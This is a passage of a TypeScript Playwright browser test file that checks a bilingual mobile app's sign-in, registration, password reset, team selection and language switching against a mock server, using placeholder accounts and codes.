// Accounts in a real browser: the guide, every way of signing in, registration, password reset, the team list
// and the language toggle, in both languages, against the stand-in server.
import { test } from 'node:test'
import assert from 'node:assert/strict'
import type { Page } from 'playwright-core'
import { ACCOUNT_PATHS } from '../../src/api/paths/accounts'
import { confirmDialog, dialogText, fulfillWith, nav, openApp, reachedRoute, shot, signIn, stackRoutes, stored, topOptions, topRoute, usePhoneSuite, eventually, waitForEqual, waitForRequests, waitForTitle, watchRefusedRoutes, swipeLeft } from './harness'
/**
 * Routes are written without a leading slash, the form that stackRoutes and topRoute are compared
 * with; code that navigates to one puts the slash in front, as in '/' + TEAMS.
 */
const GUIDE = 'pages/guiderPage/guiderPage'
const SIGN_IN = 'pages/login/loginPage/loginPage'
const CODE_SIGN_IN = 'pages/login/registerTest/registerTest'
const RESET = 'pages/login/loginPage/forgetPwd'
const REGISTER = 'pages/login/registerPage/registerPage'
const PROFILE = 'pages/login/registerPage/improveInfo/improveInfo'
const AGREEMENT = 'pages/login/registerPage/userRegistrationProtocolPage/userRegistrationProtocolPage'
const PROJECTS = 'pages/project/projectPage/projectPage'
const TEAMS = 'pages/my/recommendPage/switchEnterprise'

const ADMIN = '13800000001'
const MEMBER = '13800000002'
const NO_TEAM = '13800000003'
const PASSWORD = 'Tarvo123'
const CODE = '123456'
const NEW_NUMBER = '13912345678'

type Lang = 'zh-CN' | 'en-US'
const LANGS: Lang[] = ['zh-CN', 'en-US']
/**
 * The texts a test expects, looked up by the language it runs in. Some pairs are equal in Chinese
 * but differ in English, such as noNumber and codeNoNumber, so a check must use the key of its own
 * screen. The counting pattern accepts any number of seconds: "59s后重新发送" and "59sResend after"
 * both match.
 */
const T = {
  'zh-CN': {
    consent: '请先阅读并同意《Tarvo服务协议与隐私保护指引》',
    noNumber: '请输入您的手机号',
    noPassword: '请输入密码',
    wrongPassword: '账号或密码错误',
    heading: '请输入账号和密码',
    toggle: 'En',
    title: '登录',
    codeSent: '验证码已发送,请查收',
    codeNoNumber: '请输入您的手机号',
    noCode: '请输入验证码',
    noNewPassword: '请输入新密码',
    badNumber: '请输入正确的手机号码',
    counting: /^\d+s后重新发送$/,
    taken: '该手机号已注册,请直接登录',
    shortPassword: '设置密码,不少于6个字符',
    chinese: '请不要输入带中文字符的密码',
    addTeam: '请添加团队',
    teamsTitle: '切换企业',
    error: '错误',
  },
  'en-US': {
    consent: 'Please read and agree to the " Service Agreement and Privacy Protection Guidelines of Orvanta APP"',
    noNumber: 'Mobile Phone Number',
    noPassword: 'Your Password',
    wrongPassword: 'Wrong account or password',
    heading: 'Account And Password',
    toggle: '中文',
    title: 'Login',
    codeSent: 'Verification code has been sent, please check',
    codeNoNumber: 'Please Enter Your Mobile Phone Number',
    noCode: 'Please Enter Verification',
    noNewPassword: 'Enter the new password',
    badNumber: 'Please enter the correct mobile phone number',
    counting: /^\d+sResend after$/,
    taken: 'This number is already registered, please log in',
    shortPassword: 'Set password, no less than 6 characters',
    chinese: 'Please Do not Enter the password of Chinese characters',
    addTeam: 'Please Add Team',
    teamsTitle: 'Switching Company',
    error: 'Error',
  },
} as const

/**
 * The watcher set up below and reached share this one array, so it is emptied in place between
 * tests and not replaced. An entry left over from an earlier test could make reached accept a
 * route that the current test never asked for.
 */
const refused: string[] = []

/**
 * Many checks compare the whole request log of a path, and several tests register the same new
 * number, so each test needs a server whose log and accounts start afresh. The hook given here
 * clears only the refused routes.
 */
const suite = usePhoneSuite({
  setUp: ({ page }) => watchRefusedRoutes(page, refused),
  beforeEachTest: () => void refused.splice(0),
})

// ---- helpers ----

const page = () => suite.page
/**
 * Limits a lookup to the page on show. The password and code sign-in screens both have a "sign-in"
 * button and a consent box, so a search through the whole document could match the screen lying
 * underneath.
 */
const top = (p: Page) => p.locator('.tarvo-page:visible')
const field = (p: Page, name: string) => top(p).locator(`[data-test="${name}"] input`)
/**
 * Playwright refuses to click a locator with several matches; first() settles that for marks that
 * repeat, such as "team" and "rename" in the team list. For a later row, use nth on the locator
 * itself.
 */
const tap = (p: Page, name: string) => top(p).locator(`[data-test="${name}"]`).first().click()

/** Waits until the app has asked for `route`: shown on top, or refused because its screen is not built yet. */
const reached = (p: Page, route: string) => reachedRoute(p, route, refused)

/** the text of the toast now showing */
async function toast(p: Page): Promise<string> {
  // Two toasts can be visible for a moment while one replaces the other, and waiting on a locator
  // with two matches is an error, so one of them is picked.
  const t = p.locator('.van-toast:visible').last()
  await t.waitFor({ timeout: 5000 })
  return (await t.innerText()).trim()
}

async function toastGone(p: Page): Promise<void> {
  // A toast that outstays the five seconds does not fail the test here: the wait only keeps an old
  // toast from being read as the next one, and the following text check tells whether that
  // happened.
  await p.locator('.van-toast:visible').waitFor({ state: 'hidden', timeout: 5000 }).catch(() => {})
}

/**
 * Waiting for the toast to leave is part of the check. Where the same text is expected twice
 * running, as for consent after "sign-in" and then after "wechat", the second check would
 * otherwise pass on the first toast.
 */
async function expectToast(p: Page, text: string): Promise<void> {
  assert.equal(await toast(p), text)
  await toastGone(p)
}

/**
 * The click toggles the box, so call this once for each freshly opened screen; a second call would
 * withdraw the consent.
 */
async function consent(p: Page): Promise<void> {
  await top(p).locator('.van-checkbox__icon').click()
}

/**
 * The stored hasGuider mark makes the app skip the guide. Entries in extra are spread last and so
 * win over the two set here; tests use them to plant a remembered team. The wait for the button
 * makes sure that the screen itself has rendered before a test types into it.
 */
async function openSignIn(p: Page, lang: Lang, extra: Record<string, string> = {}): Promise<void> {
  await openApp(p, suite.server.url, { storage: { hasGuider: '1', userLang: lang, ...extra } })
  await reached(p, SIGN_IN)
  await top(p).locator('[data-test="sign-in"]').waitFor()
}

/**
 * Needs a sign-in screen on which consent has not been given yet, since it clicks the box itself.
 * It returns right after the tap; the caller waits for the project list, a dialog or another
 * screen.
 */
async function signInWithPassword(p: Page, number: string, password: string): Promise<void> {
  await field(p, 'username').fill(number)
  await field(p, 'password').fill(password)
  await consent(p)
  await tap(p, 'sign-in')
}

// the links under the password form: the code sign-in first, the password reset second
async function openCodeSignIn(p: Page): Promise<void> {
  await top(p).locator('.login-form__links span').first().click()
  await reached(p, CODE_SIGN_IN)
}

async function openReset(p: Page): Promise<void> {
  await top(p).locator('.login-form__links span').nth(1).click()
  await reached(p, RESET)
}

async function openRegister(p: Page): Promise<void> {
  await tap(p, 'register')
  await reached(p, REGISTER)
}

/** answers the browser's sign-in requests with `data` itself (undo with p.unroute) */
async function answerSignInWith(p: Page, data: unknown): Promise<void> {
  await p.route(`**${ACCOUNT_PATHS.login}`, (route) =>
    route.fulfill({ status: 200, contentType: 'application/json', headers: { Authorization: 'x', 'Access-Control-Expose-Headers': 'Authorization' }, body: JSON.stringify({ status: 0, msg: '', data }) }),
  )
}

/**
 * Reaching a screen does not mean its requests are done. Waiting for a quiet network and a little
 * longer lets late or repeated requests arrive, so that counts and storage read afterwards are
 * final.
 */
async function settle(p: Page): Promise<void> {
  await p.waitForLoadState('networkidle')
  await p.waitForTimeout(300)
}

// ---- guide ----

for (const lang of LANGS) {
  test(`[${lang}] the guide shows three slides, its button on the last only, and leads to the sign-in screen for good`, async () => {
    const p = page()
    // No hasGuider entry is planted here, which is what brings up the guide instead of the sign-in
    // screen.
    await openApp(p, suite.server.url, { storage: { userLang: lang } })
    await reached(p, GUIDE)
    const slides = top(p).locator('.van-swipe-item')
    assert.equal(await slides.count(), 3)
    assert.deepEqual(await top(p).locator('.guide__text').allInnerTexts(), ['高效的项目管理', '设备状态实时监控', '方便的数据上报功能'])
    // The two counts belong together: one button inside the third slide and one on the whole page
    // mean that the first two slides have none.
    assert.equal(await slides.nth(2).locator('[data-test="guide-start"]').count(), 1)
    assert.equal(await top(p).locator('[data-test="guide-start"]').count(), 1)
    await shot(p, `accounts-guide-1-${lang}`)
    await swipeLeft(p)
    await swipeLeft(p)
    await shot(p, `accounts-guide-3-${lang}`)
    await top(p).locator('[data-test="guide-start"]').click()
    await reached(p, SIGN_IN)
    assert.equal((await stored(p)).hasGuider, '1')
    // The guide has left the stack, so going back from the sign-in screen cannot return to it.
    assert.deepEqual(await stackRoutes(p), [SIGN_IN])

    // This second start plants no storage, so it depends on the hasGuider mark the app wrote
    // itself when the button was tapped.
    await openApp(p, suite.server.url)
    await reached(p, SIGN_IN)
  })
}

// ---- password sign-in ----

for (const lang of LANGS) {
  test(`[${lang}] password sign-in asks for consent, then the number, then the password, sending nothing before`, async () => {
    const p = page()
    await openSignIn(p, lang)
    await waitForEqual(async () => (await top(p).locator('.tarvo-titlebar__title').innerText()).trim(), T[lang].title)
    await shot(p, `accounts-sign-in-${lang}`)
    await tap(p, 'sign-in')
    await expectToast(p, T[lang].consent)
    await tap(p, 'wechat')
    await expectToast(p, T[lang].consent)
    await consent(p)
    await tap(p, 'sign-in')
    await expectToast(p, T[lang].noNumber)
    await field(p, 'username').fill(ADMIN)
    await tap(p, 'sign-in')
    await expectToast(p, T[lang].noPassword)
    assert.deepEqual(await suite.server.requests(ACCOUNT_PATHS.loginKey), [])
    assert.deepEqual(await suite.server.requests(ACCOUNT_PATHS.login), [])
  })

  test(`[${lang}] password sign-in lands on the project list with the user, the first team and the remembered team`, async () => {
    const p = page()
    await openSignIn(p, lang)
    await signInWithPassword(p, ADMIN, PASSWORD)
    await reached(p, PROJECTS)
    await settle(p)
    const kept = await stored(p)
    assert.equal(JSON.parse(kept.userInfo).phone, ADMIN)
    assert.equal(JSON.parse(kept.defaultTeam).id, 'T1')
    assert.equal(kept['user' + ADMIN], 'T1')
    assert.ok(kept.authorization)
    const [login] = await suite.server.requests(ACCOUNT_PATHS.login)
    assert.equal(login.accountType, 'USERNAME')
    assert.notEqual(login.password, PASSWORD)
    assert.match(login.password, /^[0-9a-f]{40}$/)
    assert.equal((await waitForRequests(suite.server, ACCOUNT_PATHS.pushBind, 1)).length, 1)
    if (refused.length === 0) assert.deepEqual(await stackRoutes(p), [PROJECTS])
  })
}

/** Holds every request to `path` in the browser for a moment, so a second tap falls inside the first request. */
async function holdRequests(p: Page, path: string, ms = 1500): Promise<void> {
  // Continuing a held request fails if its page has closed in the meantime; the catch keeps that
  // from surfacing as an error outside the test. With the default of 1500 ms, taps made right
  // after the first one land while it is still waiting.
  await p.route('**' + path, async (route) => {
    await new Promise((r) => setTimeout(r, ms))
    await route.continue().catch(() => {})
  })
}

test('a double tap on the sign-in button signs in once', async () => {
  const p = page()
  await openSignIn(p, 'zh-CN')
  await field(p, 'username').fill(ADMIN)
  await field(p, 'password').fill(PASSWORD)
  await consent(p)
  await holdRequests(p, ACCOUNT_PATHS.loginKey)
  try {
    await tap(p, 'sign-in')
    await tap(p, 'sign-in')
    await tap(p, 'wechat')
    await reached(p, PROJECTS)
    await settle(p)
  } finally {
    await p.unroute(`**${ACCOUNT_PATHS.loginKey}`)
  }
  assert.equal((await suite.server.requests(ACCOUNT_PATHS.loginKey)).length, 1)
  assert.equal((await suite.server.requests(ACCOUNT_PATHS.login)).length, 1)
  assert.equal((await waitForRequests(suite.server, ACCOUNT_PATHS.pushBind, 1)).length, 1)
})

test('password sign-in works where the page has no subtle crypto (plain http on a LAN address)', async () => {
  const insecure = await suite.phone.browser.newContext({ viewport: { width: 375, height: 667 }, isMobile: true, hasTouch: true, deviceScaleFactor: 2, locale: 'zh-CN' })
  // What a browser offers a page served over plain http from a LAN address: neither crypto.subtle nor randomUUID.
  await insecure.addInitScript({
    content:
      "Object.defineProperty(Crypto.prototype, 'subtle', { get: function () { return undefined }, configurable: true });" +
      "Object.defineProperty(Crypto.prototype, 'randomUUID', { value: undefined, configurable: true });",
  })
  try {
    const p = await insecure.newPage()
    await openSignIn(p, 'zh-CN')
    assert.deepEqual(await p.evaluate(() => [typeof window.crypto.subtle, typeof window.crypto.randomUUID]), ['undefined', 'undefined'])
    await signInWithPassword(p, ADMIN, PASSWORD)
    await reached(p, PROJECTS)
    assert.equal(JSON.parse((await stored(p)).userInfo).phone, ADMIN)
    assert.equal((await waitForRequests(suite.server, ACCOUNT_PATHS.pushBind, 1)).length, 1)
  } finally {
    await insecure.close()
  }
})

test('password sign-in returns to the team remembered for the number', async () => {
  const p = page()
  // T2 is planted as the remembered team because a sign-in without a memory lands in T1, the first
  // team. Ending in T2 can therefore only come from the remembered entry, which must also still be
  // there afterwards.
  await openSignIn(p, 'zh-CN', { ['user' + ADMIN]: 'T2' })
  await signInWithPassword(p, ADMIN, PASSWORD)
  await reached(p, PROJECTS)
  const kept = await stored(p)
  assert.equal(JSON.parse(kept.defaultTeam).id, 'T2')
  assert.equal(kept['user' + ADMIN], 'T2')
})

for (const lang of LANGS) {
  test(`[${lang}] a wrong password shows the error dialog and stores nothing`, async () => {
    const p = page()
    await openSignIn(p, lang)
    await signInWithPassword(p, ADMIN, 'wrong-one')
    assert.deepEqual(await dialogText(p), { title: T[lang].error, message: T[lang].wrongPassword })
    // Gives the dialog time to finish appearing before the picture is taken; the text check above
    // does not depend on it.
    await p.waitForTimeout(400)
    await shot(p, `accounts-wrong-password-${lang}`)
    await confirmDialog(p)
    assert.equal(await topRoute(p), SIGN_IN)
    const kept = await stored(p)
    assert.equal(kept.userInfo, undefined)
    assert.equal(kept.defaultTeam, undefined)
  })

  test(`[${lang}] an unknown number opens the registration on top of the sign-in screen`, async () => {
    const p = page()
    await openSignIn(p, lang)
    // The password does not matter here: the number has no account, so the app leads to
    // registration instead of showing the error dialog. The sign-in screen stays underneath, so
    // the user can still go back to it.
    await signInWithPassword(p, NEW_NUMBER, 'whatever1')
    await reached(p, REGISTER)
    assert.deepEqual(await stackRoutes(p), [SIGN_IN, REGISTER])
    assert.equal((await stored(p)).userInfo, undefined)
  })
}

// ---- language ----

test('the language toggle relaunches the sign-in screen in the other language and back', async () => {
  const p = page()
  await openSignIn(p, 'zh-CN')
  await field(p, 'username').fill(ADMIN)
  assert.equal((await top(p).locator('.sign-in-heading').innerText()).trim(), T['zh-CN'].heading)
  assert.equal((await top(p).locator('[data-test="language"]').innerText()).trim(), T['zh-CN'].toggle)
  await tap(p, 'language')
  await p.waitForFunction(() => document.querySelector('.tarvo-page .sign-in-heading')?.textContent?.trim() === 'Account And Password')
  await waitForEqual(async () => (await top(p).locator('[data-test="language"]').innerText()).trim(), T['en-US'].toggle)
  assert.equal((await stored(p)).userLang, 'en-US')
  assert.equal(await field(p, 'username').inputValue(), '', 'typed input goes with the relaunch')
  assert.deepEqual(await stackRoutes(p), [SIGN_IN])
  await tap(p, 'language')
  await p.waitForFunction(() => document.querySelector('.tarvo-page .sign-in-heading')?.textContent?.trim() === '请输入账号和密码')
  assert.equal((await stored(p)).userLang, 'zh-CN')
})

test('after a session expiry the English sign-in screen shows its error dialog in English', async () => {
  const p = page()
  // a phone in Chinese that never stored a language of its own
  await openApp(p, suite.server.url, { storage: { hasGuider: '1' } })
  await reached(p, SIGN_IN)
  await top(p).locator('[data-test="sign-in"]').waitFor()
  assert.equal((await top(p).locator('.sign-in-heading').innerText()).trim(), T['zh-CN'].heading)
  await tap(p, 'language')
  await p.waitForFunction((heading) => document.querySelector('.tarvo-page .sign-in-heading')?.textContent?.trim() === heading, T['en-US'].heading)
  await signInWithPassword(p, ADMIN, PASSWORD)
  await reached(p, PROJECTS)
  await settle(p)

  // This changes only the server's side. The app still holds its old token and learns of the
  // expiry from the answer to its next request, which the navigation below brings about.
  await suite.server.control('expire')
  // the next request meets the expired session: the team list asks for the teams as it shows
  await nav(p, 'navigateTo', '/' + TEAMS)
  // Three conditions together show that the relaunch is complete: a single page is left, so the
  // project list and the team list are gone; that page has the sign-in heading; and the address
  // names the sign-in route. The route is passed as an argument because the function runs in the
  // browser.
  await p.waitForFunction((route) => {
    const pages = document.querySelectorAll('.tarvo-page')
    return pages.length === 1 && !!document.querySelector('.tarvo-page .sign-in-heading') && location.hash.includes(route)
  }, SIGN_IN)
  assert.equal((await top(p).locator('.sign-in-heading').innerText()).trim(), T['en-US'].heading)
  // An expiry forgets the user but not the phone's own settings: the guide stays skipped, and the
  // chosen language survives although the browser itself is set to Chinese.
  const kept = await stored(p)
  assert.equal(kept.userInfo, undefined)
  assert.equal(kept.hasGuider, '1')
  assert.equal(kept.userLang, 'en-US')

  // Dialog texts have to follow the chosen language as well as the screen does, so a failing
  // sign-in is made after the relaunch to bring up a dialog.
  await signInWithPassword(p, ADMIN, 'wrong-one')
  assert.deepEqual(await dialogText(p), { title: T['en-US'].error, message: T['en-US'].wrongPassword })
  await p.waitForTimeout(400)
  await shot(p, 'accounts-expired-then-wrong-password-en-US')
  await confirmDialog(p)
})

test('a stored longer Chinese language text is kept as "zh-CN" once the sign-in screen shows', async () => {
  const p = page()
  // The cast lets a value through that Lang does not allow, which is the point: storage may hold a
  // longer tag, and the app must shorten "zh-Hant-HK" to "zh-CN" and show Chinese.
  await openSignIn(p, 'zh-Hant-HK' as Lang)
  assert.equal((await stored(p)).userLang, 'zh-CN')
  assert.equal((await top(p).locator('.sign-in-heading').innerText()).trim(), T['zh-CN'].heading)
})

// ---- WeChat ----

test('a WeChat account without a phone account is bound through the code sign-in, and signs in directly next time', async () => {
  const p = page()
  await openSignIn(p, 'zh-CN')
  await consent(p)
  await tap(p, 'wechat')
  await reached(p, CODE_SIGN_IN)
  // The WeChat id travels to the code screen in the page's options; the sign-in there sends it
  // along with the number, and so the server can tie the two together.
  assert.deepEqual(await topOptions(p), { openId: 'dev-weixin-openid', type: 'wechat' })
  await field(p, 'phone').fill(ADMIN)
  await field(p, 'code').fill(CODE)
  // The consent given on the sign-in screen does not carry over; the code screen has its own box.
  await consent(p)
  await tap(p, 'sign-in')
  await reached(p, PROJECTS)
  // The whole log is compared, so order counts: first the WeChat attempt that found no phone
  // account, then the code sign-in that carries the same openId plus the number and the code.
  const logins = await suite.server.requests(ACCOUNT_PATHS.login)
  assert.deepEqual(logins, [
    { accountType: 'WECHAT', openId: 'dev-weixin-openid' },
    { accountType: 'CHECK_CODE', openId: 'dev-weixin-openid', username: ADMIN, code: CODE },
  ])

  // The id is bound by now, so the WeChat button leads straight to the projects. T2 is planted to
  // tell the remembered team from T1, the first one.
  await openSignIn(p, 'zh-CN', { ['user' + ADMIN]: 'T2' })
  await consent(p)
  await tap(p, 'wechat')
  await reached(p, PROJECTS)
  assert.equal(JSON.parse((await stored(p)).defaultTeam).id, 'T2', 'WeChat sign-ins follow the remembered team')
})

// ---- Apple ----

test('on an iPhone both provider buttons show, and the Apple-bound member signs in at once', async () => {
  // The user agent is what makes this context an iPhone; size, touch and scale match the plain
  // phone context made earlier in these tests.
  const iphone = await suite.phone.browser.newContext({
    viewport: { width: 375, height: 667 },
    isMobile: true,
    hasTouch: true,
    deviceScaleFactor: 2,
    locale: 'en-US',
    userAgent: 'Mozilla/5.0 (iPhone; CPU iPhone OS 17_0 like Mac OS X) AppleWebKit/605.1.15 (KHTML, like Gecko) Version/17.0 Mobile/15E148 Safari/604.1',
  })
  try {
    const p = await iphone.newPage()
    await openSignIn(p, 'en-US')
    assert.equal(await top(p).locator('[data-test="wechat"]').count(), 1)
    assert.equal((await top(p).locator('[data-test="apple"]').innerText()).trim(), 'Sign in with Apple')
    await shot(p, 'accounts-sign-in-ios-en-US')
    await tap(p, 'apple')
    await expectToast(p, T['en-US'].consent)
    await consent(p)
    await tap(p, 'apple')
    await reached(p, PROJECTS)
    assert.deepEqual(await suite.server.requests(ACCOUNT_PATHS.login), [{ accountType: 'APPLE', appleOpenId: 'dev-apple-openid' }])
    assert.equal(JSON.parse((await stored(p)).userInfo).phone, MEMBER)
  } finally {
    await iphone.close()
  }
})

test('elsewhere than on an iPhone the Apple button is missing', async () => {
  const p = page()
  await openSignIn(p, 'zh-CN')
  assert.equal(await top(p).locator('[data-test="apple"]').count(), 0)
})

// ---- SMS-code sign-in ----

for (const lang of LANGS) {
  test(`[${lang}] SMS-code sign-in: checks, the code link with its countdown, and the first team`, async () => {
    const p = page()
    await openSignIn(p, lang, { ['user' + MEMBER]: 'T9' })
    await openCodeSignIn(p)
    await tap(p, 'get-code')
    await expectToast(p, T[lang].codeNoNumber)
    await field(p, 'phone').fill('12800000002')
    await tap(p, 'get-code')
    await expectToast(p, T[lang].badNumber)
    await field(p, 'phone').fill(MEMBER)
    await tap(p, 'get-code')
    assert.equal(await toast(p), T[lang].codeSent)
    await eventually(async () => (await top(p).locator('.code-link').innerText()).trim(), (link) => assert.match(link, T[lang].counting))
    await top(p).locator('.code-link').click()
    assert.equal((await suite.server.requests(ACCOUNT_PATHS.sendCode)).length, 1, 'no second code while counting')
    await toastGone(p)
    await shot(p, `accounts-code-sign-in-${lang}`)

    await tap(p, 'sign-in')
    await expectToast(p, T[lang].consent)
    await consent(p)
    await field(p, 'code').fill(CODE)
    await tap(p, 'sign-in')
    await reached(p, PROJECTS)
    const kept = await stored(p)
    assert.equal(JSON.parse(kept.defaultTeam).id, 'T1')
    assert.equal(kept['user' + MEMBER], 'T9', 'a code sign-in leaves the remembered team alone')
    assert.deepEqual((await suite.server.requests(ACCOUNT_PATHS.login))[0], { accountType: 'CHECK_CODE', openId: '', username: MEMBER, code: CODE })
  })
}

test('a code sign-in for an Apple account without a phone account goes on to a registration that keeps the Apple id', async () => {
  const p = page()
  await openSignIn(p, 'en-US')
  // The id contains a slash, written as %2F in the address, so that the checks below notice if it
  // is not decoded, or is damaged on its way to the next screen: "apple-x%2F1" must arrive
  // everywhere as "apple-x/1".
  await nav(p, 'navigateTo', '/pages/login/registerTest/registerTest?openId=apple-x%2F1&type=apple')
  await reached(p, CODE_SIGN_IN)
  await field(p, 'phone').fill(NEW_NUMBER)
  await field(p, 'code').fill(CODE)
  await consent(p)
  await tap(p, 'sign-in')
  await reached(p, PROFILE)
  // With type "apple" the id goes out as appleOpenId; the WeChat flow sends it as openId instead.
  assert.deepEqual(await suite.server.requests(ACCOUNT_PATHS.login), [{ accountType: 'CHECK_CODE', appleOpenId: 'apple-x/1', username: NEW_NUMBER, code: CODE }])
  assert.deepEqual(await topOptions(p), { username: NEW_NUMBER, code: CODE, type: 'LOGIN', openId: 'apple-x/1', loginType: 'apple' })

  await field(p, 'name').fill('Zhou')
  await field(p, 'password').fill('abc123')
  await tap(p, 'complete')
  // The team field was left empty, so the new account has no team, and the app goes to the team
  // list and not to the projects.
  await reached(p, TEAMS)
  assert.deepEqual(await suite.server.requests(ACCOUNT_PATHS.register), [
    { username: NEW_NUMBER, code: CODE, name: 'Zhou', password: 'abc123', teamName: '', appleOpenId: 'apple-x/1', type: 'LOGIN' },
  ])
  assert.deepEqual(await stackRoutes(p), [TEAMS])
})

test('a reset whose sign-in finds no account returns to the sign-in screen, storing nothing', async () => {
  const p = page()
  await openSignIn(p, 'zh-CN')
  await openReset(p)
  // Installed before the confirm tap, because the app signs in by itself right after the reset.
  // The value is text here and a number in the registration test further down; the app has to
  // treat both as "no account".
  await answerSignInWith(p, '10003')
  try {
    await field(p, 'phone').fill(ADMIN)
    await field(p, 'code').fill(CODE)
    await field(p, 'new-password').fill('Fresh456')
    await tap(p, 'confirm')
    await reached(p, SIGN_IN)
  } finally {
    await p.unroute(`**${ACCOUNT_PATHS.login}`)
  }
  assert.deepEqual(await stackRoutes(p), [SIGN_IN])
  const kept = await stored(p)
  assert.equal(kept.userInfo, undefined)
  assert.equal(kept.defaultTeam, undefined)
})

test('a failed or lost code request frees the link at once', async () => {
  const p = page()
  await openSignIn(p, 'zh-CN')
  await openCodeSignIn(p)
  await field(p, 'phone').fill(MEMBER)

  // The scripted failure hits the next request to this path and no later one, and the failed
  // request still counts in the server's log.
  await suite.server.control('fail', { path: ACCOUNT_PATHS.sendCode, msg: '发送太频繁' })
  await tap(p, 'get-code')
  assert.equal((await dialogText(p)).message, '发送太频繁')
  await confirmDialog(p)
  // The plain label, without a countdown, shows that the link can be tapped again; the next two
  // attempts depend on that.
  assert.equal((await top(p).locator('.code-link').innerText()).trim(), '获取验证码')

  // the connection breaks: no answer at all
  let lost = 0
  await p.route(`**${ACCOUNT_PATHS.sendCode}`, (route) => {
    lost++
    return route.abort('connectionreset')
  })
  await tap(p, 'get-code')
  // A lost request leaves nothing on the screen to wait for, so the loop polls the counter for up
  // to 50 times 50 ms, about 2.5 seconds. The further 300 ms give a dialog that should not appear
  // the time to do so.
  for (let i = 0; i < 50 && lost === 0; i++) await p.waitForTimeout(50)
  await p.waitForTimeout(300)
  await p.unroute(`**${ACCOUNT_PATHS.sendCode}`)
  assert.equal(lost, 1)
  assert.equal(await p.locator('.van-dialog:visible').count(), 0, 'a lost request shows nothing')
  assert.equal((await top(p).locator('.code-link').innerText()).trim(), '获取验证码')

  await tap(p, 'get-code')
  assert.equal(await toast(p), T['zh-CN'].codeSent)
  // Three attempts were made after the number was typed: the refused one and the last one reached
  // the server, while the middle one was cut off in the browser, hence two.
  assert.equal((await suite.server.requests(ACCOUNT_PATHS.sendCode)).length, 2, 'the lost one never reached the server')
})

// ---- checks of the code screens ----

for (const lang of LANGS) {
  test(`[${lang}] the code sign-in, reset and registration screens check their fields in order, sending nothing`, async () => {
    const p = page()
    await openSignIn(p, lang)
    await openCodeSignIn(p)
    await tap(p, 'sign-in')
    await expectToast(p, T[lang].consent)
    await consent(p)
    await tap(p, 'sign-in')
    await expectToast(p, T[lang].codeNoNumber)
    await field(p, 'phone').fill(MEMBER)
    await tap(p, 'sign-in')
    await expectToast(p, T[lang].noCode)
    // Going back returns to the same sign-in screen, so each of the three code screens is opened
    // from its own link or button in turn.
    await nav(p, 'navigateBack')
    await reached(p, SIGN_IN)

    // The reset asks for no consent.
    await openReset(p)
    await tap(p, 'confirm')
    await expectToast(p, T[lang].codeNoNumber)
    await field(p, 'phone').fill(ADMIN)
    await tap(p, 'confirm')
    await expectToast(p, T[lang].noCode)
    await field(p, 'code').fill(CODE)
    await tap(p, 'confirm')
    await expectToast(p, T[lang].noNewPassword)
    await nav(p, 'navigateBack')
    await reached(p, SIGN_IN)

    await openRegister(p)
    await tap(p, 'next')
    await expectToast(p, T[lang].consent)
    await consent(p)
    await tap(p, 'next')
    await expectToast(p, T[lang].codeNoNumber)
    await field(p, 'phone').fill(NEW_NUMBER)
    await tap(p, 'next')
    await expectToast(p, T[lang].noCode)

    // Checked once at the end for all three screens: an empty log for the login, the reset and the
    // registration check shows that none of the taps above got past the app's own checks.
    assert.deepEqual(await suite.server.requests(ACCOUNT_PATHS.login), [])
    assert.deepEqual(await suite.server.requests(ACCOUNT_PATHS.forgetPassword), [])
    assert.deepEqual(await suite.server.requests(ACCOUNT_PATHS.checkRegisterCode), [])
  })
}

// ---- password reset ----

for (const lang of LANGS) {
  test(`[${lang}] a password reset signs in with the new password in the first team`, async () => {
    const p = page()
    // T2 is planted as the remembered team to show that a reset ignores it: the user lands in T1,
    // the first team, and the entry stays as it was.
    await openSignIn(p, lang, { ['user' + ADMIN]: 'T2' })
    await openReset(p)
    await waitForTitle(p, T[lang].title)
    await shot(p, `accounts-reset-${lang}`)
    await field(p, 'phone').fill(ADMIN)
    await field(p, 'code').fill(CODE)
    await tap(p, 'confirm')
    await expectToast(p, lang === 'zh-CN' ? '请输入新密码' : 'Enter the new password')
    await field(p, 'new-password').fill('Fresh456')
    await tap(p, 'confirm')
    await reached(p, PROJECTS)
    const kept = await stored(p)
    assert.equal(JSON.parse(kept.defaultTeam).id, 'T1')
    assert.equal(kept['user' + ADMIN], 'T2')
    assert.deepEqual(await suite.server.requests(ACCOUNT_PATHS.forgetPassword), [{ username: ADMIN, code: CODE, password: 'Fresh456' }])

    // A new sign-in proves that the server really took over the new password, which the automatic
    // sign-in after the reset cannot show by itself.
    await openSignIn(p, lang)
    await signInWithPassword(p, ADMIN, 'Fresh456')
    await reached(p, PROJECTS)
  })
}

// ---- registration ----

for (const lang of LANGS) {
  test(`[${lang}] registration through profile completion lands on the project list in the new team`, async () => {
    const p = page()
    await openSignIn(p, lang)
    await openRegister(p)
    // A registered number comes first, to see the refusal. The code and the consent stay on the
    // screen afterwards, which is why only the number is filled in again before the second "next".
    await field(p, 'phone').fill(ADMIN)
    await field(p, 'code').fill(CODE)
    await consent(p)
    await tap(p, 'next')
    await expectToast(p, T[lang].taken)
    assert.equal(await topRoute(p), REGISTER)

    await tap(p, 'dial-code')
    await p.locator('.van-picker:visible').waitFor()
    // Only the first two entries are read: enough to show that the country names follow the
    // language, with China in front of the list in both.
    const firstNames = await p.locator('.van-picker:visible .van-picker-column__item').evaluateAll((els) => els.slice(0, 2).map((e) => e.textContent?.trim()))
    assert.deepEqual(firstNames, lang === 'zh-CN' ? ['中国', '阿富汗'] : ['China', 'Afghanistan'])
    // Cancelling leaves the dial code as it was, so the registration below runs with the preset
    // one.
    await p.locator('.van-picker:visible .van-picker__cancel').click()

    await field(p, 'phone').fill(NEW_NUMBER)
    await tap(p, 'get-code')
    assert.equal(await toast(p), T[lang].codeSent)
    await toastGone(p)
    await shot(p, `accounts-register-${lang}`)
    await tap(p, 'next')
    await reached(p, PROFILE)
    assert.deepEqual(await stackRoutes(p), [SIGN_IN, REGISTER, PROFILE])
    await shot(p, `accounts-profile-${lang}`)

    await tap(p, 'complete')
    await expectToast(p, lang === 'zh-CN' ? '请输入姓名' : 'Please enter a name')
    await field(p, 'name').fill('周工')
    // The three passwords isolate one rule each. "ab中cd12" has seven characters and is long
    // enough, so only the Chinese character can be the reason for refusal; "abc12" is one short of
    // the minimum; "abc123", used further down, has exactly six and passes.
    await field(p, 'password').fill('ab中cd12')
    await tap(p, 'complete')
    await expectToast(p, T[lang].chinese)
    await field(p, 'password').fill('abc12')
    await tap(p, 'complete')
    await expectToast(p, T[lang].shortPassword)
    // The refused attempts above must have stopped in the app; the one registration sent after
    // this point is then the first in the log.
    assert.deepEqual(await suite.server.requests(ACCOUNT_PATHS.register), [])

    await field(p, 'password').fill('abc123')
